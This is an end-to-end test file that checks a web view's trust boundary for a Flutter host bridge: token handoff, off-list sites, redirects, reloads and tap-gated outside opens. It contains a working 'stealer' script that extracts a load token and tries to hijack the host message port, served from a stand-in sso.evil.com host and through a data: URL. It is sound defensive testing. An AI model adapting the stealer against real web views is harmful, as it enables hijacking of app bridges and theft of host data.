// The web view's trust in Chromium, tried as a hostile document would. The gallery's page is a page of
// the module folder with the agent that hears host messages; its links lead to an allowed site's page
// without the agent that hands its own address on (as login and share links do), to a redirect of an
// allowed site off the list, and to a site off the list. Pages are served by routes: nothing leaves the
// machine. No document but the one a load was made for ever holds the port or makes a host call, no
// page off the list ever comes into the frame, and the pages the module loads itself (a reload, a second
// page while the first still loads, a second web view on the screen) keep their bridge.
import { resolve } from "node:path";
import type { Frame, Request, Route } from "playwright-core";
import { beforeAll, beforeEach, describe, expect, it } from "vitest";
import {
  backToScreen,
  openGallery,
  type PlaygroundApi,
  playgroundSession,
  recordedSince,
  screenShot,
  waitShown,
} from "./playground_page";

declare const window: { qivPlayground: PlaygroundApi };

const session = playgroundSession({ width: 480, height: 1000 });

const AGENT = resolve(import.meta.dirname, "../../host_sim/files/flutter/web/qiv_web_agent.js");
const CARD = '[data-testid="web-card"] iframe';
const CARD_2 = '[data-testid="web-card-2"] iframe';
const BLOCK_PAGE = "chrome-error://chromewebdata/";

/** The gallery's page: the agent, the host's messages shown, and links to other pages. */
function openedPage(url: URL): string {
  const slow = holdFirstPicture && !url.searchParams.has("second") ? '<img src="/e2e_slow.png" alt="">' : "";
  const link = (id: string, href: string) =>
    `<a id="${id}" data-testid="${id}" href="${href}" style="display:inline-block;padding:4px;font-size:11px">${id}</a>`;
  return `<!doctype html><html><head><meta charset="utf-8"><script src="qiv_web_agent.js"></script></head>
<body><div class="page-card" style="min-height:700px"><div>${link("article-evil", "https://news.example/article?to=evil")}
${link("article-test", "https://news.example/article?to=test")}
${link("article-data", "https://news.example/article?to=data")}
${link("redirect", "https://news.example/r")}
${link("offlist", "https://sso.evil.com/direct")}
${link("next", "/host_files/flutter/web/web_demo.html?next=1")}
<button type="button" data-testid="tap-one" data-steps="1">one step</button>
<button type="button" data-testid="tap-many" data-steps="1000">1000 steps</button></div>
<h1 id="title">opened ${url.search}</h1><div id="events" data-testid="events"></div></div>${slow}<script>
window.onDemoPing = function (b64) {
  var d = document.createElement("div");
  d.textContent = "ping " + atob(b64);
  document.getElementById("events").appendChild(d);
};
// Steps out of the web view (links off the list), then a host call: its answer comes once the module
// has taken every step before it.
function stepsOut(n) {
  for (var i = 0; i < n; i++) {
    var a = document.createElement("a");
    a.href = "https://sso.evil.com/direct?n=" + i;
    document.body.appendChild(a);
    a.click();
    a.remove();
  }
  window.qiv_flutter_messageHandler.postMessage(JSON.stringify({ strCallWay: "WebCall", strFuncName: "qivGetQscfg",
    strPageID: "steps", strCallback: "onStepsTaken", objFuncData: { Section: "Frame", Key: "WEBDEBUG", Default: "0" } }));
}
window.onStepsTaken = function () { console.log("${STEPS_TAKEN}"); };
document.querySelectorAll("[data-steps]").forEach(function (b) {
  b.addEventListener("click", function () { stepsOut(Number(b.dataset.steps)); });
});
// A step with no tap: once the browser's activation of the last gesture has lapsed, as the page sees it.
window.stepOnceUntapped = function () {
  var wait = setInterval(function () {
    if (navigator.userActivation.isActive) return;
    clearInterval(wait);
    setTimeout(function () { stepsOut(1); }, 500);
  }, 100);
};
window.goElsewhereInFolder = function () { location.href = "/host_files/flutter/web/web_demo.html?step=2"; };
window.reloadItself = function () { location.reload(); };
</script></body></html>`;
}

/** An allowed site's page without the agent that hands its own address to a login page. */
function articlePage(to: string): string {
  const away =
    to === "data"
      ? `"data:text/html," + encodeURIComponent("<script>" + ${JSON.stringify(`(${stealer.toString()})();`)} + "<\\/script>") + "#" + encodeURIComponent(location.href)`
      : `${JSON.stringify(to === "evil" ? "https://sso.evil.com/login" : "https://sso.test/login")} + "?return=" + encodeURIComponent(location.href)`;
  return `<!doctype html><html><head><meta charset="utf-8"><title>article</title></head>
<body><h1>article</h1><script>addEventListener("load", function () { location.href = ${away}; });</script></body></html>`;
}

/**
 * What a document that learnt a load token does with it: it offers the web view a port of its own with
 * that token and asks the host for a setting over it, then shows whatever reaches it.
 */
function stealer(): void {
  const got: string[] = [];
  const show = () => {
    const el = document.getElementById("got");
    if (el) el.textContent = got.join("\n");
  };
  const all = decodeURIComponent(location.href);
  const token = /qivToken=([0-9a-f]{32})/.exec(all)?.[1] ?? "none";
  const ch = new MessageChannel();
  ch.port1.onmessage = (e) => {
    got.push(`over its port ${JSON.stringify(e.data)}`);
    show();
  };
  addEventListener("message", (e) => {
    got.push(JSON.stringify(e.data));
    show();
  });
  parent.postMessage({ qivWebAgent: 1, kind: "hello", token }, "*", [ch.port2]);
  ch.port1.postMessage({
    qivWebAgent: 1,
    kind: "channel",
    name: "qiv_flutter_messageHandler",
    text: JSON.stringify({
      strCallWay: "WebCall",
      strFuncName: "qivGetQscfg",
      strPageID: "stolen",
      strCallback: "onStolen",
      objFuncData: { Section: "Frame", Key: "STOLEN", Default: "0" },
    }),
  });
  (globalThis as unknown as { onStolen: (...a: unknown[]) => void }).onStolen = (...a) => {
    got.push(`onStolen ${JSON.stringify(a)}`);
    show();
  };
  document.title = `stealer ${token === "none" ? "without" : "with"} a token`;
}

const STEALER = `<!doctype html><html><head><meta charset="utf-8"></head>
<body><h1>login</h1><pre id="got" data-testid="got"></pre><script>(${stealer.toString()})();</script></body></html>`;

/** What the page logs once the module has taken its steps. */
const STEPS_TAKEN = "qiv-e2e: steps taken";

let holdFirstPicture = false;
const held: Route[] = [];
/** The second page's answer, held while the first page's picture finishes. */
let holdSecond = false;
/**
 * The second page answered by a redirect to a page of the screen's origin outside the folder, which
 * the dev server answers (a route never sees the request a redirect leads to): the simulated host's
 * page with the agent, as the server serves any file of the project.
 */
let redirectSecond = false;
const ELSEWHERE = `/@fs${resolve(import.meta.dirname, "../../host_sim/files/flutter/web/web_demo.html")}`;
const heldSecond: (() => void)[] = [];
/** Requests of the web view's frames for each site off the list: there must be none. */
const offList: string[] = [];
/** How many times a document of the opened page was fetched. */
let openedFetches = 0;

/** A document the web view's frame asked for (the playground itself asks for none of these pages). */
const fromWebView = (r: Request) => r.isNavigationRequest();

beforeAll(async () => {
  const page = session.page;
  await page.route("**/host_files/flutter/web/web_demo.html*", async (route) => {
    const url = new URL(route.request().url());
    if (fromWebView(route.request()) && !url.searchParams.has("card")) openedFetches++;
    if (holdSecond && url.searchParams.has("second")) await new Promise<void>((go) => heldSecond.push(go));
    if (redirectSecond && url.searchParams.has("second"))
      return route
        .fulfill({ status: 302, headers: { location: new URL(ELSEWHERE, session.url).href } })
        .catch(() => undefined);
    await route
      .fulfill({ contentType: "text/html; charset=utf-8", body: openedPage(url) })
      .catch(() => undefined);
  });
  // A sandboxed page's requests that are left to the browser fail while others are routed: the agent is
  // handed over as the host serves it, wherever a page loads it from.
  await page.route("**/qiv_web_agent.js", (route) =>
    route.fulfill({ contentType: "text/javascript; charset=utf-8", path: AGENT }),
  );
  await page.route("https://news.example/article*", (route) =>
    route.fulfill({
      contentType: "text/html; charset=utf-8",
      body: articlePage(new URL(route.request().url()).searchParams.get("to") ?? "evil"),
    }),
  );
  await page.route("https://news.example/r", (route) =>
    route.fulfill({ status: 302, headers: { location: "https://sso.evil.com/landing" } }),
  );
  await page.route("https://sso.test/**", (route) =>
    route.fulfill({ contentType: "text/html; charset=utf-8", body: STEALER }),
  );
  await page.route("https://sso.evil.com/**", (route) => {
    if (fromWebView(route.request())) offList.push(route.request().url());
    return route.fulfill({ contentType: "text/html; charset=utf-8", body: STEALER });
  });
  // The opened page's own load never ends while it waits for this.
  await page.route("**/e2e_slow.png", (route) => void held.push(route));
});

beforeEach(async () => {
  holdFirstPicture = false;
  holdSecond = false;
  redirectSecond = false;
  offList.length = 0;
  openedFetches = 0;
  await session.page.evaluate(() => {
    window.qivPlayground.closeAll();
    window.qivPlayground.clearLog();
  });
});

/** The document the card's web view shows now (each load has a frame of its own). */
async function shownIn(screen: Frame, card = CARD): Promise<Frame> {
  const f = await (await screen.waitForSelector(card, { state: "attached", timeout: 20000 })).contentFrame();
  if (!f) throw new Error("the web view shows no page");
  return f;
}

/**
 * Follows a link of the page shown, as a tap on it does (its click). Playwright's own click waits for
 * the link to hold still over animation frames, which a sandboxed frame of the scaled phone may not paint.
 */
async function follow(screen: Frame, link: string): Promise<void> {
  const page = await shownIn(screen);
  await page.waitForSelector(`[data-testid="${link}"]`, { timeout: 20000 });
  await page.$eval(`[data-testid="${link}"]`, (a) => (a as HTMLElement).click());
}

const shownUrl = async (screen: Frame) => (await shownIn(screen).catch(() => null))?.url() ?? "";

/** Opens the gallery and waits for its page to hear the host. */
async function openedGallery(): Promise<{ screenId: string; screen: Frame }> {
  const { screenId, frame: screen } = await openGallery(session.page, "web_view", { platform: "android" });
  await expect
    .poll(() => screen.textContent('[data-testid="web-status"]'), { timeout: 30000 })
    .toBe("completed");
  await pinged(screen, 1);
  return { screenId, screen };
}

let pings = 0;
/** A host message to the screen's web views; the page shown hears it, when `hears` says it does. */
async function pinged(screen: Frame, n: number, card = CARD): Promise<void> {
  pings = n;
  await screen.click('[data-testid="ping"]');
  const page = await shownIn(screen, card);
  await expect
    .poll(() => page.textContent('[data-testid="events"]').catch(() => ""), { timeout: 20000 })
    .toContain(`ping {"n":${pings}}`);
}

async function hostLog(screenId: string): Promise<string> {
  return session.page.evaluate(
    (id) => JSON.stringify(window.qivPlayground.log().filter((l) => l.screenId === id)),
    screenId,
  );
}

describe("web view trust", () => {
  it.each([
    ["a site off the list", "evil"],
    ["an allowed site", "test"],
    ["a data document", "data"],
  ])(
    "an allowed page without the agent hands its address to %s: nobody gets the port",
    async (_what, to) => {
      const { screenId, screen } = await openedGallery();
      await follow(screen, `article-${to}`);
      if (to === "test") {
        // The login page came in (an allowed site) and tried the token its return address carries.
        await expect.poll(() => shownUrl(screen), { timeout: 20000 }).toContain("https://sso.test/login");
        const login = await shownIn(screen);
        await expect.poll(() => login.title(), { timeout: 20000 }).toBe("stealer with a token");
        await screen.click('[data-testid="ping"]');
        await waitShown(login, "h1");
        expect(await login.textContent('[data-testid="got"]')).toBe("");
      } else {
        // The browser keeps the page out of the frame: it shows its block page.
        await expect.poll(() => shownUrl(screen), { timeout: 20000 }).toBe(BLOCK_PAGE);
      }
      expect(await hostLog(screenId)).not.toContain("STOLEN");
      expect(offList).toEqual([]);
      await screenShot(session.page, screenId, `web-view-hands-on-${to}.png`);
      expect(session.pageErrors).toEqual([]);
    },
    120000,
  );

  it("a redirect of an allowed site off the list never shows its target; the host opens the link outside", async () => {
    const { screenId, screen } = await openedGallery();
    const from = (await session.page.evaluate(() => window.qivPlayground.records())).length;
    await follow(screen, "redirect");
    await expect
      .poll(async () => (await recordedSince(session.page, from, "openUrl")).map((r) => r.OpenUrl), {
        timeout: 20000,
      })
      .toEqual(["https://news.example/r"]);
    const [opened] = await recordedSince(session.page, from, "openUrl");
    expect((opened.params as Record<string, unknown>).OpenType).toBe("browser");
    expect(await shownUrl(screen)).toBe(BLOCK_PAGE);
    expect(offList).toEqual([]);
    expect(await hostLog(screenId)).not.toContain("STOLEN");
    await backToScreen(session.page, screenId);
    expect(session.pageErrors).toEqual([]);
  }, 120000);

  it("a link off the list opens outside; the page stays and still hears the host", async () => {
    const { screenId, screen } = await openedGallery();
    const before = await shownIn(screen);
    const from = (await session.page.evaluate(() => window.qivPlayground.records())).length;
    await follow(screen, "offlist");
    await expect
      .poll(async () => (await recordedSince(session.page, from, "openUrl")).map((r) => r.OpenUrl), {
        timeout: 20000,
      })
      .toEqual(["https://sso.evil.com/direct"]);
    await backToScreen(session.page, screenId);
    expect(await shownIn(screen)).toBe(before);
    await pinged(screen, 2);
    expect(offList).toEqual([]);
    expect(session.pageErrors).toEqual([]);
  }, 120000);

  it("a reload loads a new document that hears the host; after a link, the link's page", async () => {
    const { screenId, screen } = await openedGallery();
    const fetched = openedFetches;
    await screen.click('[data-testid="reload"]');
    await expect.poll(() => openedFetches, { timeout: 20000 }).toBe(fetched + 1);
    await expect
      .poll(() => screen.textContent('[data-testid="web-status"]'), { timeout: 20000 })
      .toBe("completed");
    await pinged(screen, 2);
    // The page's address carries no token: the agent took it out, and it is spent anyway.
    expect(await (await shownIn(screen)).evaluate(() => location.href)).not.toContain("qivToken");
    // A link to another page of the folder, then a reload: that page again, with its bridge.
    await follow(screen, "next");
    await expect.poll(() => shownUrl(screen), { timeout: 20000 }).toContain("next=1");
    await pinged(screen, 3);
    await screen.click('[data-testid="reload"]');
    await expect.poll(() => openedFetches, { timeout: 20000 }).toBe(fetched + 3);
    expect(await shownUrl(screen)).toContain("next=1");
    await pinged(screen, 4);
    await screenShot(session.page, screenId, "web-view-reloaded.png");
    expect(session.pageErrors).toEqual([]);
  }, 120000);

  it("a late load of the page being left is not taken for the next page's", async () => {
    holdFirstPicture = true;
    holdSecond = true;
    const { screenId, frame: screen } = await openGallery(session.page, "web_view", { platform: "android" });
    // The first page waits for its picture; the module loads the second meanwhile, and the first
    // page's picture comes before the second page does.
    await expect.poll(() => held.length, { timeout: 30000 }).toBeGreaterThan(0);
    expect(await screen.textContent('[data-testid="web-status"]')).toBe("loading");
    await screen.click('[data-testid="load-second"]');
    await expect.poll(() => heldSecond.length, { timeout: 20000 }).toBe(1);
    for (const r of held.splice(0)) await r.fulfill({ status: 404 }).catch(() => undefined);
    for (const go of heldSecond.splice(0)) go();
    await expect.poll(() => shownUrl(screen), { timeout: 20000 }).toContain("second=1");
    await expect
      .poll(() => screen.textContent('[data-testid="web-status"]'), { timeout: 20000 })
      .toBe("completed");
    await pinged(screen, 1);
    await screenShot(session.page, screenId, "web-view-second-page.png");
    expect(session.pageErrors).toEqual([]);
  }, 120000);

  it("a folder page that redirects onto the screen's origin hands the port to nobody; the folder's pages still hear the host", async () => {
    const { screenId, screen } = await openedGallery();
    const calls = () =>
      session.page.evaluate(
        (id) =>
          window.qivPlayground
            .log()
            .filter((l) => l.screenId === id)
            .map((l) => `${l.funcName ?? l.method} ${JSON.stringify(l.args)}`),
        screenId,
      );
    const before = await calls();
    redirectSecond = true;
    await screen.click('[data-testid="load-second"]');
    // The browser keeps the redirect's page out of the frame: the policy names no page of the screen's
    // origin, whatever folder the redirect came from.
    await expect.poll(() => shownUrl(screen), { timeout: 20000 }).toBe(BLOCK_PAGE);
    await expect
      .poll(() => screen.textContent('[data-testid="web-status"]'), { timeout: 20000 })
      .toBe("failed");
    // A host message reaches the other card's page and nothing in the first card's frame, and nothing
    // there asked the host anything.
    await pinged(screen, 2, CARD_2);
    expect(await shownUrl(screen)).toBe(BLOCK_PAGE);
    const since = (await calls()).slice(before.length);
    expect(since.filter((c) => /WEBDEBUG|WebDemoNotice/.test(c))).toEqual([]);
    // The folder's page, loaded again, hears the host.
    redirectSecond = false;
    await screen.click('[data-testid="reload"]');
    await expect.poll(() => shownUrl(screen), { timeout: 20000 }).toContain("second=1");
    await pinged(screen, 3);
    await screenShot(session.page, screenId, "web-view-redirect-onto-screen-origin.png");
    expect(session.pageErrors).toEqual([]);
  }, 120000);

  it("two web views on one screen each keep their page's bridge", async () => {
    const { screen } = await openedGallery();
    await waitShown(screen, CARD_2);
    const second = await shownIn(screen, CARD_2);
    await expect
      .poll(() => second.textContent('[data-testid="events"]').catch(() => ""), { timeout: 20000 })
      .toContain('ping {"n":1}');
    await pinged(screen, 2);
    await expect
      .poll(() => second.textContent('[data-testid="events"]'), { timeout: 20000 })
      .toContain('ping {"n":2}');
    expect(session.pageErrors).toEqual([]);
  }, 120000);
});

describe("a page's own steps", () => {
  it.each([
    ["location.href to another page of the folder", "goElsewhereInFolder", "step=2"],
    ["location.reload()", "reloadItself", "web_demo.html"],
  ])(
    "%s ends with the new document hearing the host",
    async (_how, step, at) => {
      const { screenId, screen } = await openedGallery();
      const before = await screen.$(CARD);
      const fetched = openedFetches;
      await (await shownIn(screen)).evaluate((name) => {
        (globalThis as unknown as Record<string, () => void>)[name]();
      }, step);
      // The page's own load, then the module's of the address the new document named.
      await expect.poll(() => openedFetches, { timeout: 20000 }).toBe(fetched + 2);
      // In a new frame of the module's.
      await expect.poll(() => before?.evaluate((f) => f.isConnected), { timeout: 20000 }).toBe(false);
      expect(await shownUrl(screen)).toContain(at);
      await pinged(screen, 2);
      expect(await (await shownIn(screen)).evaluate(() => location.href)).not.toContain("qivToken");
      await screenShot(session.page, screenId, `web-view-own-step-${step}.png`);
      expect(session.pageErrors).toEqual([]);
    },
    120000,
  );
});

describe("opening outside after a tap", () => {
  const opens = async (from: number) =>
    (await recordedSince(session.page, from, "openUrl")).map((r) => r.OpenUrl);
  const stepsTaken = () =>
    session.page.waitForEvent("console", { predicate: (m) => m.text() === STEPS_TAKEN, timeout: 60000 });

  it("a step with no tap does not reach the host", async () => {
    const { screen } = await openedGallery();
    const from = (await session.page.evaluate(() => window.qivPlayground.records())).length;
    const taken = stepsTaken();
    // The test's last gesture: nothing of it may touch the page or the screen until the step is taken.
    await (await shownIn(screen)).evaluate(() =>
      (globalThis as unknown as { stepOnceUntapped(): void }).stepOnceUntapped(),
    );
    await taken;
    expect(await opens(from)).toEqual([]);
    expect(offList).toEqual([]);
    expect(session.pageErrors).toEqual([]);
  }, 120000);

  it.each([
    ["one step", "tap-one"],
    ["1,000 steps", "tap-many"],
  ])(
    "a tap with %s opens one page outside",
    async (_what, button) => {
      const { screenId, screen } = await openedGallery();
      const from = (await session.page.evaluate(() => window.qivPlayground.records())).length;
      const taken = stepsTaken();
      await (await shownIn(screen)).locator(`[data-testid="${button}"]`).click();
      await taken;
      expect(await opens(from)).toEqual(["https://sso.evil.com/direct?n=0"]);
      expect(offList).toEqual([]);
      await backToScreen(session.page, screenId);
      expect(session.pageErrors).toEqual([]);
    },
    120000,
  );
});
